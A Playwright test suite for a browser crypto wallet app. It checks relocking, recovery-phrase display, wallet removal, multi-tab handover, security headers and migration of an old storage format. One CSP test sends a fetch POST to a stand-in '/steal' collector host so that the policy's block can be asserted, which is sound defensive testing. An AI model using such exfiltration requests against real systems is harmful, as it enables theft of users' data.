/** The wallet's protection in the browser: relocking, showing the phrase, removing the wallet. */
import type { Locator, Page } from '@playwright/test';

import { deriveReceiveAddress } from '../src/core';
import { expect, PLACEHOLDER_ORIGIN, test } from './fixtures';
import { dumpBrowserStorage, expectMainTabs, findWordPair, importPhrase } from './helpers';
import {
  button,
  choosePassphrase,
  chooseFromMenu,
  JOURNEY_PASSPHRASE,
  secretField,
  shown,
  stopUnlockingOnStart,
  text,
  unlockView,
  unlockWallet,
} from './walletSteps';

const PHRASE = 'legal winner thank year wave sausage worth useful legal winner thank yellow';
/**
 * The phrase as a list, for comparing the words shown in Settings and for searching logs and
 * storage for traces of them.
 */
const WORDS = PHRASE.split(' ');

/**
 * Waits for the relock card before returning it, so callers can act on Settings at once. The
 * locator belongs to the given page, which matters in the test with two tabs.
 */
async function openSettings(page: Page): Promise<Locator> {
  await chooseFromMenu(page, 'settings');
  const card = shown(page.getByTestId('relock-settings-card'));
  await expect(card).toBeVisible();
  return card;
}

test('15 minutes without use relock the wallet: Home goes, the passphrase opens it again', async ({
  page,
  shot,
}) => {
  // Installed before the app loads, so that the timers and dates the app uses come from the
  // controlled clock. Installed later, timers already started would run in real time and
  // fastForward would not reach them.
  await page.clock.install();
  await importPhrase(page, PHRASE);
  await stopUnlockingOnStart(page);
  const relock = await openSettings(page);
  // The defaults, marked as chosen.
  for (const name of [
    'Relock in the background after: 5 minutes',
    'Relock without use after: 15 minutes',
  ]) {
    await expect(relock.getByRole('button', { name, exact: true })).toHaveAttribute(
      'aria-pressed',
      'true',
    );
  }
  await page.goBack();
  await expectMainTabs(page);

  // The times are minutes and seconds. 14:00 stays below the limit of 15 minutes, and another
  // 01:01 brings the total to 15:01, just past it. Checking both sides shows that the wallet
  // relocks because of the limit and not earlier.
  await page.clock.fastForward('14:00');
  await expect(unlockView(page)).toHaveCount(0);
  await page.clock.fastForward('01:01');
  await expect(unlockView(page)).toBeVisible();
  await expect(page.getByTestId('tab-bar'), 'nothing of the wallet stays on screen').toHaveCount(0);
  await shot('relocked');

  // The wrong passphrase comes first: it must be refused with a message and leave the unlock view
  // usable for the right one.
  await unlockWallet(page, 'correct horse 2');
  await expect(text(page, 'That passphrase does not open this wallet.')).toBeVisible();
  await unlockWallet(page);
  await expectMainTabs(page);
});

/** Hides the tab (another tab in front, the window minimised) or shows it again, as the browser tells the page. */
async function setTabHidden(page: Page, hidden: boolean): Promise<void> {
  // The callback runs in the browser and cannot see this function's variables, so the flag is
  // passed as an argument.
  await page.evaluate((hide) => {
    // Defines an own property on document that shadows the built-in getter. It must be
    // configurable, because the second call, which shows the tab again, redefines it and would
    // otherwise throw. Only visibilityState changes; document.hidden keeps its real value.
    Object.defineProperty(document, 'visibilityState', {
      configurable: true,
      get: () => (hide ? 'hidden' : 'visible'),
    });
    // Redefining the property fires nothing by itself. The event goes out after the change, so
    // listeners already read the new state.
    document.dispatchEvent(new Event('visibilitychange'));
  }, hidden);
}

test('a tab hidden for 5 minutes relocks the wallet; back sooner, it stays open', async ({
  page,
}) => {
  await page.clock.install();
  await importPhrase(page, PHRASE);
  await stopUnlockingOnStart(page);

  await setTabHidden(page, true);
  await page.clock.fastForward('04:00');
  await setTabHidden(page, false);
  await expectMainTabs(page);
  await expect(unlockView(page)).toHaveCount(0);

  await setTabHidden(page, true);
  await page.clock.fastForward('05:00');
  // The relock loads the page anew (shown again, as a fresh document is), on its unlock view.
  await expect(unlockView(page)).toBeVisible();
  await expect(page.getByTestId('tab-bar')).toHaveCount(0);
});

test('a shorter relock time chosen in Settings is kept across a reload and applies at once', async ({
  page,
}) => {
  await page.clock.install();
  await importPhrase(page, PHRASE);
  const relock = await openSettings(page);
  const fiveMinutes = relock.getByRole('button', {
    name: 'Relock without use after: 5 minutes',
    exact: true,
  });
  await fiveMinutes.click();
  // Waits until the choice is marked before the reload below, which would otherwise race with the
  // click being handled.
  await expect(fiveMinutes).toHaveAttribute('aria-pressed', 'true');

  await page.reload();
  // Settings is opened afresh after the reload, so the pressed state comes from what was stored
  // and not from the page that was clicked.
  await expect(
    (await openSettings(page)).getByRole('button', {
      name: 'Relock without use after: 5 minutes',
      exact: true,
    }),
  ).toHaveAttribute('aria-pressed', 'true');

  // Stays after the reload, since the step above opens Settings straight away without giving a
  // passphrase.
  await stopUnlockingOnStart(page);
  // 05:01 is past the chosen 5 minutes but far below the default of 15, so a relock now proves
  // that the stored choice is the one in force.
  await page.clock.fastForward('05:01');
  await expect(unlockView(page)).toBeVisible();
});

test('the recovery phrase shows after the passphrase is given again, and hides on leaving', async ({
  page,
  logs,
  shot,
}) => {
  await importPhrase(page, PHRASE);
  await openSettings(page);
  const card = shown(page.getByTestId('recovery-phrase-card'));
  const show = card.getByRole('button', { name: 'Show recovery phrase', exact: true });
  await expect(show, 'the passphrase comes first').toBeDisabled();

  // A wrong passphrase enables the button, but pressing it must give the message and put no words
  // into the page at all, not even hidden ones.
  await card.getByLabel('Passphrase', { exact: true }).fill('correct horse 2');
  await show.click();
  await expect(card.getByText('That passphrase does not open this wallet.')).toBeVisible();
  await expect(card.getByTestId('recovery-phrase-words')).toHaveCount(0);

  await card.getByLabel('Passphrase', { exact: true }).fill(JOURNEY_PASSPHRASE);
  await show.click();
  const words = card.getByTestId('recovery-phrase-words');
  await expect(words).toBeVisible();
  // Strips the numbering before comparing: "1. legal 2. winner" becomes "legal winner", then the
  // list legal, winner. The comparison covers order and count, so a missing or swapped word fails.
  expect((await words.innerText()).replace(/\d+\.\s*/g, '').split(/\s+/)).toEqual(WORDS);
  await shot('settings-recovery-phrase');

  await page.goBack();
  await expectMainTabs(page);
  await openSettings(page);
  // Settings has been left and opened again, so the words must be gone without a new passphrase
  // check having hidden them.
  await expect(page.getByTestId('recovery-phrase-words'), 'hidden again').toHaveCount(0);
  // Checked last, so that it covers the import, the refused attempt and the time the words were on
  // screen.
  expect(findWordPair(logs.join('\n'), WORDS), 'nothing of the phrase logged').toBeNull();
});

test('removing the wallet asks for REMOVE and the passphrase, then leaves nothing of it behind', async ({
  page,
  shot,
}) => {
  await importPhrase(page, PHRASE);
  // Something of the wallet's beside the phrase: a receive index.
  await chooseFromMenu(page, 'receive');
  // Moves from the address at index 0 to the one at index 1, which makes the app store an index.
  // The check that follows proves the entry exists; without it, the later check that removal
  // deletes it would pass even if nothing had ever been stored.
  await button(page, 'Generate New Address').click();
  await expect(text(page, deriveReceiveAddress(PHRASE, 'betanet', 1))).toBeVisible();
  expect(await dumpBrowserStorage(page)).toContain('plovenix-receive-index.betanet');
  await openSettings(page);
  const card = shown(page.getByTestId('remove-wallet-card'));
  await card.getByRole('button', { name: 'Remove wallet from this device', exact: true }).click();
  await expect(
    card.getByText(
      /Your funds stay on the chain, and only your recovery phrase can bring them back/,
    ),
  ).toBeVisible();
  const remove = card.getByRole('button', { name: 'Remove wallet', exact: true });
  // The right passphrase is filled in first, so that in the loop below the confirmation word alone
  // can keep the button disabled.
  await card.getByLabel('Passphrase', { exact: true }).fill(JOURNEY_PASSPHRASE);
  // Nothing typed, the right word in the wrong case, and another word: the match has to be exact.
  for (const typed of ['', 'remove', 'DELETE']) {
    await card.getByRole('textbox', { name: 'Type REMOVE to confirm' }).fill(typed);
    await expect(remove).toBeDisabled();
  }
  await card.getByRole('textbox', { name: 'Type REMOVE to confirm' }).fill('REMOVE');
  // Now the word is right and the passphrase wrong. The button can be pressed, but the wallet must
  // survive the attempt.
  await card.getByLabel('Passphrase', { exact: true }).fill('correct horse 2');
  await remove.click();
  await expect(card.getByText('That passphrase does not open this wallet.')).toBeVisible();
  await shot('settings-remove-wallet');

  await card.getByLabel('Passphrase', { exact: true }).fill(JOURNEY_PASSPHRASE);
  await remove.click();
  await expect(text(page, 'Set up your wallet')).toBeVisible();

  // Read once the setup view shows, which is the sign that the removal has finished. The checks
  // cover the wallet's record and its sealed phrase, the receive index, the seen payments and any
  // trace of the words.
  const stored = await dumpBrowserStorage(page);
  expect(stored).not.toContain('plovenix.wallet.v1=');
  expect(stored).not.toContain('app.plovenix.wallet=');
  expect(stored).not.toContain('plovenix-receive-index');
  expect(stored).not.toContain('plovenix-seen-payments');
  expect(findWordPair(stored, WORDS)).toBeNull();
  // The setup view above could come from the running page's memory alone. A reload makes the app
  // decide from storage, and it must find no wallet to unlock.
  await page.reload();
  await expect(text(page, 'Set up your wallet'), 'no wallet at the next start').toBeVisible();
  await expect(unlockView(page)).toHaveCount(0);
  await expect(secretField(page, 'Passphrase')).toHaveCount(0);
  await expect(button(page, 'Generate a new phrase')).toBeVisible();
});

test('a wallet removed and replaced in another tab takes this tab down to the unlock view of the new one', async ({
  page,
  context,
}) => {
  const other =
    'abandon abandon abandon abandon abandon abandon abandon abandon abandon abandon abandon about';
  const otherPassphrase = 'quartz harbor lantern 7';
  await importPhrase(page, PHRASE);
  await stopUnlockingOnStart(page);

  // The wallet runs in one tab at a time: the second takes it over, and the first lets go.
  const second = await context.newPage();
  await second.goto('/');
  await expect(text(second, 'Plovenix is open in another tab.')).toBeVisible();
  await button(second, 'Use here').click();
  await expectMainTabs(second);
  await expect(text(page, 'Plovenix is open in another tab.')).toBeVisible({ timeout: 30_000 });
  await expect(page.getByTestId('tab-bar')).toHaveCount(0);

  await openSettings(second);
  const card = shown(second.getByTestId('remove-wallet-card'));
  await card.getByRole('button', { name: 'Remove wallet from this device', exact: true }).click();
  await card.getByRole('textbox', { name: 'Type REMOVE to confirm' }).fill('REMOVE');
  await card.getByLabel('Passphrase', { exact: true }).fill(JOURNEY_PASSPHRASE);
  await card.getByRole('button', { name: 'Remove wallet', exact: true }).click();
  await expect(text(second, 'Set up your wallet')).toBeVisible({ timeout: 45_000 });
  await button(second, 'Import an existing phrase').click();
  await second.getByRole('textbox', { name: 'Recovery phrase' }).fill(other);
  await choosePassphrase(second, otherPassphrase);
  await button(second, 'Import').click();
  await expectMainTabs(second);

  // Taken back, the first tab starts afresh: the new wallet's unlock view, nothing of the old.
  await page.bringToFront();
  await button(page, 'Use here').click();
  await expect(unlockView(page)).toBeVisible({ timeout: 30_000 });
  await expect(text(second, 'Plovenix is open in another tab.')).toBeVisible({ timeout: 30_000 });
  await unlockWallet(page, otherPassphrase);
  await expectMainTabs(page);
  await chooseFromMenu(page, 'receive');
  await expect(text(page, deriveReceiveAddress(other, 'betanet', 0))).toBeVisible();
  await expect(page.getByText(deriveReceiveAddress(PHRASE, 'betanet', 0))).toHaveCount(0);
});

test('the app is served with its security headers, and its policy holds in the page', async ({
  page,
}) => {
  // The response of the page load itself carries the headers. A deep path is used instead of the
  // root, so the headers are checked on an app route too.
  const response = await page.goto('/settings');
  const headers = response!.headers();
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('no-referrer');
  expect(headers['cross-origin-opener-policy']).toBe('same-origin');
  expect(headers['cross-origin-embedder-policy']).toBe('credentialless');
  const policy = headers['content-security-policy'];
  expect(policy).toContain("default-src 'self'");
  expect(policy).toContain(`connect-src 'self' ${PLACEHOLDER_ORIGIN}`);
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("frame-ancestors 'none'");
  // The export carries the same policy for hosts that serve it as files, less frame-ancestors.
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  // A meta element cannot carry frame-ancestors; browsers ignore it there. Adding it to the meta
  // text must give the header exactly, so the directive has to stay last in the header and the
  // rest must match in wording and order.
  expect(`${meta}; frame-ancestors 'none'`).toBe(policy);
  await expect(text(page, 'Set up your wallet')).toBeVisible();

  // A script on the page cannot send anything to an origin the build does not name.
  const refused = await page.evaluate(async () => {
    // The listener is in place before the fetch, so the event cannot be missed. If the policy let
    // the request through, this promise would never settle and the test would time out.
    const violation = new Promise<string>((done) =>
      document.addEventListener('securitypolicyviolation', (event) =>
        done(`${event.effectiveDirective} ${event.blockedURI}`),
      ),
    );
    // A refused fetch rejects, and without the catch that rejection would end the evaluate call
    // before the violation is returned.
    await fetch('https://collector.plovenix.test/steal', { method: 'POST', body: 'x' }).catch(
      () => undefined,
    );
    return violation;
  });
  // Naming the directive shows that the policy stopped the request, and not merely a host name
  // that does not resolve.
  expect(refused).toBe('connect-src https://collector.plovenix.test/steal');
});

/** Stores `phrase` as the previous version of the web app did: its AES key beside the ciphertext. */
function storeOldFormatWallet(phrase: string) {
  // Runs inside the page through evaluate, which passes on only the function's source. It may
  // therefore use its argument and browser globals, but no import or constant of this file.
  return new Promise<void>((done, fail) => {
    const open = indexedDB.open('plovenix-credentials', 1);
    // Runs when the database does not exist yet. The store has no key path, so each put has to
    // name its key itself.
    open.onupgradeneeded = () => open.result.createObjectStore('entries');
    open.onerror = () => fail(open.error);
    open.onsuccess = async () => {
      // The key is not extractable, yet IndexedDB can store the CryptoKey object as it is.
      const key = await crypto.subtle.generateKey({ name: 'AES-GCM', length: 256 }, false, [
        'encrypt',
        'decrypt',
      ]);
      const iv = crypto.getRandomValues(new Uint8Array(12));
      // The entry's name is bound in as additional data, so decryption succeeds only when the same
      // name is given again.
      const ciphertext = new Uint8Array(
        await crypto.subtle.encrypt(
          { name: 'AES-GCM', iv, additionalData: new TextEncoder().encode('app.plovenix.wallet') },
          key,
          new TextEncoder().encode(JSON.stringify({ account: 'plovenix', secret: phrase })),
        ),
      );
      // Opened after the encryption is done. An IndexedDB transaction commits by itself once it
      // has no pending requests, so one opened before those awaits would be finished by the time
      // of the put.
      const tx = open.result.transaction('entries', 'readwrite');
      tx.objectStore('entries').put({ version: 1, key, iv, ciphertext }, 'app.plovenix.wallet');
      tx.oncomplete = () => {
        // An open connection would block a later version upgrade or deletion of this database by
        // the app.
        open.result.close();
        // Written once the sealed entry is committed, so the wallet's record never points to a
        // phrase that is not there. The promise resolves after both.
        localStorage.setItem(
          'plovenix.wallet.v1',
          JSON.stringify({
            version: 1,
            network: 'betanet',
            createdAt: 1,
            biometricsEnabled: false,
          }),
        );
        done();
      };
      tx.onerror = () => fail(tx.error);
    };
  });
}

test('a wallet stored in the old browser format is sealed anew under a passphrase, nothing lost', async ({
  page,
  shot,
}) => {
  // Storage belongs to an origin, so the app has to be loaded before the old wallet can be
  // planted. Waiting for the setup view lets the first start finish with no wallet.
  await page.goto('/');
  await expect(text(page, 'Set up your wallet')).toBeVisible();
  await page.evaluate(storeOldFormatWallet, PHRASE);

  await page.reload();
  await expect(text(page, 'Set a passphrase')).toBeVisible();
  const seal = button(page, 'Seal the wallet');
  // "short 1" has 7 characters, one below the minimum. Both fields agree, so length is the only
  // thing wrong.
  await secretField(page, 'Passphrase').fill('short 1');
  await secretField(page, 'Repeat passphrase').fill('short 1');
  await expect(text(page, 'The passphrase must have at least 8 characters.')).toBeVisible();
  await expect(seal).toBeDisabled();
  await secretField(page, 'Passphrase').fill(JOURNEY_PASSPHRASE);
  await secretField(page, 'Repeat passphrase').fill(JOURNEY_PASSPHRASE);
  await shot('wallet-reseal');
  await seal.click();
  await expectMainTabs(page);

  // The same wallet: its first address.
  await chooseFromMenu(page, 'receive');
  await expect(text(page, deriveReceiveAddress(PHRASE, 'betanet', 0))).toBeVisible();

  const stored = await dumpBrowserStorage(page);
  expect(stored, 'no key is kept beside the seal any more').not.toContain('[CryptoKey]');
  await page.reload();
  // The reload now stops at the unlock view: the stored wallet no longer opens without the
  // passphrase.
  await expect(unlockView(page)).toBeVisible();
  await unlockWallet(page);
  // Back where the reload left it, with the new passphrase.
  await expect(text(page, deriveReceiveAddress(PHRASE, 'betanet', 0))).toBeVisible();
});
